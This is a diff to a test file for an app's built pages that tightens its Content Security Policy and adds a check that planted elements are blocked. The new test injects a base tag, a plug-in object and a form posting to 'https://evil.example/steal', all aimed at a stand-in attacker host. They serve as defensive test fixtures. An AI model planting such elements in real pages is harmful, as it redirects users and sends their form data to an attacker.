@@ -4,7 +4,8 @@ import { DEFAULTS } from '../../main/settings/settings-schema';
 import { LOCALE_TABLES } from '../i18n/catalogue';
 import { splitKeyCaps } from './key-caps';
 
-const STRICT = "default-src 'self'; script-src 'self'; style-src 'self' 'unsafe-inline'";
+const STRICT =
+  "default-src 'self'; script-src 'self'; style-src 'self' 'unsafe-inline'; object-src 'none'; base-uri 'none'; form-action 'none'";
 
 let rig: PageRig;
 
@@ -62,13 +63,32 @@ describe('built pages', () => {
           () => 'fetched',
           () => 'refused',
         );
-        await new Promise((resolve) => setTimeout(resolve, 0));
-        return { inlineRan: 'inlineRan' in window, fetched, violations };
+        // A planted base address, plug-in object and form: none may change where the page points.
+        const baseBefore = document.baseURI;
+        const base = document.createElement('base');
+        base.href = 'https://evil.example/';
+        document.head.append(base);
+        const object = document.createElement('object');
+        object.data = 'https://evil.example/plugin.swf';
+        document.body.append(object);
+        const form = document.createElement('form');
+        form.action = 'https://evil.example/steal';
+        form.method = 'post';
+        document.body.append(form);
+        form.requestSubmit();
+        await new Promise((resolve) => setTimeout(resolve, 50));
+        return {
+          inlineRan: 'inlineRan' in window,
+          fetched,
+          baseKept: document.baseURI === baseBefore,
+          violations: [...new Set(violations)].sort(),
+        };
       });
       expect(outcome).toEqual({
         inlineRan: false,
         fetched: 'refused',
-        violations: ['script-src-elem', 'connect-src'],
+        baseKept: true,
+        violations: ['base-uri', 'connect-src', 'form-action', 'object-src', 'script-src-elem'],
       });
     } finally {
       await opened.close();
